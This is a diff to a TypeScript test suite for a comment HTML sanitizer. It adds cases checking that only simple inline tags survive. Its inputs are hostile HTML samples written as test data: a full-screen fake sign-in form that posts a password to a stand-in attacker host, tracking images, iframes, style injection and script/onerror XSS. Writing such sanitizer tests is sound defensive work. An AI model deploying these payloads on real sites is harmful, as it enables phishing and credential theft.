@@ -67,6 +67,26 @@ describe('comment markup', () => {
     expect(await commentMarkup(text)).toBe('&lt;b&gt;bold&lt;/b&gt;&lt;img src=&quot;x&quot; onerror=&quot;window.hit=1&quot;&gt;&lt;script&gt;window.hit=2&lt;/script&gt;');
 
     useMarkupWindow(new JSDOM('').window as unknown as WindowLike);
-    expect(await commentMarkup(text)).toBe('<b>bold</b><img src="x" alt="">');
+    expect(await commentMarkup(text)).toBe('<b>bold</b>');
+  });
+
+  it.each([
+    ['emphasis and line breaks', '<b>Rude</b> <strong>caller</strong><br><i>twice</i> <em>a</em> <u>day</u> <s>once</s> <del>x</del> <mark>m</mark> <small>s</small> H<sub>2</sub>O<sup>2</sup>', null],
+    [
+      'a full-screen box with a form that posts to another host',
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post"><p>Your session ended.</p><input type="password" name="password"><button>Sign in again</button></form></div>',
+      'Your session ended.Sign in again',
+    ],
+    ['a remote picture', 'Look<img src="https://evil.example/track.png">', 'Look'],
+    ['a picture of the app itself', 'Look<img src="/local/page.jpg">', 'Look'],
+    ['a link to a local file', '<a href="/local/page.html">the photos</a>', 'the photos'],
+    ['a link to another host', '<a href="https://evil.example/" target="_blank">prize</a>', 'prize'],
+    ['positioning and other attributes on kept tags', '<b style="position:absolute;inset:0" class="x" id="y" title="t" data-x="1" aria-label="z">hi</b>', '<b>hi</b>'],
+    ['a style sheet', '<style>body{display:none}</style>hidden?', 'hidden?'],
+    ['a frame, an object and a picture of vectors', '<iframe src="https://evil.example/"></iframe><object data="x"></object><svg><a href="x"><text>t</text></a></svg>ok', 'ok'],
+    ['a button and a text box without their form', '<button>Pay</button><textarea>typed</textarea><select><option>a</option></select>', 'Paytypeda'],
+  ])('keeps only the few inline tags a comment needs: %s', async (_, text, shown) => {
+    useMarkupWindow(new JSDOM('').window as unknown as WindowLike);
+    expect(await commentMarkup(text)).toBe(shown ?? text);
   });
 });
